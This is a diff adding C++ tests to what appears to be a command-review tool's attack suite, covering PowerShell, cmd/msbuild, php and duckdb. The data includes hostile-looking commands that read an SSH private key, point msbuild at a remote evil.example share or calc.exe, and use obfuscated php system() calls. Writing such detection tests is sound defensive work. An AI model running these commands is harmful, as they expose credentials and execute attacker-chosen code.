@@ -359,4 +359,48 @@ TEST(ReviewAttacks, CompilerOptionsHandedOnToTheLinker) {
        "gcc -Wp,-MD,build/main.d -c main.c -o build/main.o", "gcc main.c -Wl,-rpath,/opt/lib -o build/app"});
 }
 
+// What a path cmdlet reads when no path is given is what the pipeline hands it: a piped text names any file, and
+// a folder's listing holds its secrets too.
+TEST(ReviewAttacks, PathsPipedIntoAReadingCmdlet) {
+  expect_verdicts({"'C:\\Users\\me\\.ssh\\id_rsa' | Get-Content", "Get-ChildItem | Get-Content",
+                   "Get-Content list.txt | Get-Content", "Get-Content list.txt | Copy-Item -Destination .",
+                   "Get-ChildItem *.txt | Select-Object -ExpandProperty FullName | Get-Content",
+                   "'\\\\evil.example\\s\\x' | Test-Path"},
+                  {"Get-ChildItem *.txt | Get-Content", "Get-ChildItem *.txt | Remove-Item",
+                   "Get-Content a.txt | Select-String TODO", "'a' | Set-Content out.txt"},
+                  kPowerShell);
+}
+
+// cmd splits msbuild's /p: and /t: lists at ";" and ",", but msbuild reads each list whole: the properties and
+// targets after the first are msbuild's too.
+TEST(ReviewAttacks, PropertiesAndTargetsAfterTheFirstOfAList) {
+  expect_verdicts({"msbuild /p:Configuration=Release;OutDir=C:\\Users\\me\\x",
+                   "msbuild /p:Configuration=Release;MSBuildExtensionsPath=\\\\evil.example\\s",
+                   "msbuild /p:Configuration=Release,CustomBeforeMicrosoftCommonTargets=C:\\Users\\me\\x.targets",
+                   "msbuild /p:Configuration=Release /p:Platform=x64;OutDir=C:\\x", "msbuild /t:build;publish",
+                   "msbuild /t:Build,Publish", "msbuild /property:Configuration=Release;OutDir=C:\\x",
+                   "msbuild /p:OutDir=bin\\;CscToolPath=C:\\x"},
+                  {"msbuild App.sln /p:Configuration=Release;Platform=x64 /m /t:Build /v:m",
+                   "msbuild App.sln /t:Restore;Build /p:Configuration=Debug,OutDir=bin\\"},
+                  ShellDialect::cmd);
+  expect_verdicts({"msbuild App.sln /p:Configuration=Release,CscToolExe=calc.exe"},
+                  {"msbuild App.sln -p:Configuration=Release -m"}, kPowerShell);
+}
+
+// php calls whatever function a text names when it is called as one: a listed name alone says nothing then.
+TEST(ReviewAttacks, PhpFunctionsNamedByAText) {
+  expect_verdicts({"php -r 'echo \"system\"(\"id\");'", "php -r 'echo (\"sys\".\"tem\")(\"id\");'",
+                   "php -r \"echo 'system'('id');\"", "php -r 'echo (\"system\")(\"id\");'",
+                   "php -r 'echo implode(\",\", [1])(\"id\");'"},
+                  {"php -r 'echo json_decode(file_get_contents(\"composer.json\"))->name, PHP_EOL;'",
+                   "php -r 'echo count(json_decode(file_get_contents(\"composer.json\"), true)[\"require\"]);'"});
+}
+
+// duckdb opens a database named by a service's address there, with the machine's credentials for it.
+TEST(ReviewAttacks, DuckdbDatabasesOfAService) {
+  expect_verdicts({"duckdb md:my_db -c 'select 1'", "duckdb 's3://x/y.db' -c 'select 1'", "duckdb -c 'select 1' 'md:'",
+                   "duckdb \"$DB\" -c 'select 1'"},
+                  {"duckdb data.db -c \"select * from 'data.csv'\"", "duckdb :memory: -c 'select 42'"});
+}
+
 }  // namespace review_attacks
